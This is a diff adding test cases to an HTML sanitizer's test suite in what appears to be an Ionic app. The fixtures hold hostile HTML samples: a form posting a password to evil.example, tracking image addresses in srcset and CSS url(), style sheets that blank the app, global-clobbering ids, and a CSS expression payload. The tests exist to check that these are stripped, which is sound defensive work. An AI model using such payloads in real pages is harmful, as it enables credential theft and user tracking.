@@ -45,9 +45,49 @@ describe('sanitize_html', () => {
     expect((window as { hacked?: number }).hacked).toBeUndefined();
   });
 
+  it.each([
+    ['a style sheet that blanks the app', '<p>x</p><style>ion-header,ion-content{visibility:hidden!important}</style>', 'style'],
+    ['a style sheet inside svg', '<svg><style>*{display:none}</style><circle r="1"></circle></svg>', 'style'],
+    [
+      'a form posting a password to another host',
+      '<form action="https://evil.example/steal" method="post"><input type="password" name="pwd"><button>Accedi</button></form>',
+      'form, input, button',
+    ],
+    ['a text area and a select', '<textarea>scrivi</textarea><select><option>a</option></select>', 'textarea, select'],
+    ['video and audio', '<video src="https://x.test/v.mp4" autoplay></video><audio src="https://x.test/a.mp3" autoplay></audio>', 'video, audio'],
+    ['addresses of a source set', '<img src="https://x.test/a.png" srcset="https://evil.example/track.png 2x" alt="a">', '[srcset]'],
+    ['ids and names that overwrite globals', '<img id="loadingService" name="cookie" src="https://x.test/a.png"><a name="top" href="#x">x</a>', '[id], [name]'],
+  ])('removes %s', (_name, html, selector) => {
+    const box = parse(html);
+    expect(box.querySelectorAll(selector)).toHaveLength(0);
+    expect(box.textContent).not.toMatch(/visibility|display/);
+  });
+
+  it.each([
+    ['keeps colours, weight, slant, decoration and alignment', 'color: red; background-color: rgb(255, 255, 0); font-weight: bold; font-style: italic; text-decoration: underline; text-align: center;', 'color: red; background-color: rgb(255, 255, 0); font-weight: bold; font-style: italic; text-decoration: underline; text-align: center;'],
+    ['drops the layout that could cover the app', 'color: red; position: fixed; inset: 0; z-index: 9999; display: block', 'color: red;'],
+    ['drops the priority of a kept property', 'color: red !important', 'color: red;'],
+    ['drops the attribute when nothing is kept', 'position: fixed; top: 0; width: 100vw; height: 100vh', null],
+    ['drops values the style parser refuses', 'color: expression(alert(1)); font-weight: bold', 'font-weight: bold;'],
+  ])('of an inline style %s', (_name, style, kept) => {
+    const p = parse(`<p style="${style}">x</p>`).querySelector('p')!;
+    expect(p.getAttribute('style')).toBe(kept);
+  });
+
+  it('keeps no address of an inline style', () => {
+    const p = parse('<p style="background: url(https://evil.example/track.png); color: blue">x</p>').querySelector('p')!;
+    expect(p.getAttribute('style') ?? '').not.toContain('url(');
+  });
+
+  it("keeps the ids of the app's own texts, whose links the code finds by them", () => {
+    const html = '<a id="navigateLogin">Clicca qui</a>';
+    expect(sanitize_html(html, true)).toBe(html);
+    expect(sanitize_html(html)).toBe('<a>Clicca qui</a>');
+  });
+
   it('keeps the markup of a legal text as the server wrote it', () => {
     const html =
-      '<div id="intro" class="privacy-policy" style="color: red;"><p><b>1.1</b> Dati</p>' +
+      '<div class="privacy-policy" style="color: red;"><p><b>1.1</b> Dati</p>' +
       '<a href="https://www.corvantis.test/doc.pdf" data-type="pdf" class="doc"><span>Informativa</span></a>' +
       '<ul><li>uno</li></ul><table><tbody><tr><td>a</td></tr></tbody></table><img src="https://x.test/a.png" alt="a"></div>';
     expect(sanitize_html(html)).toBe(html);
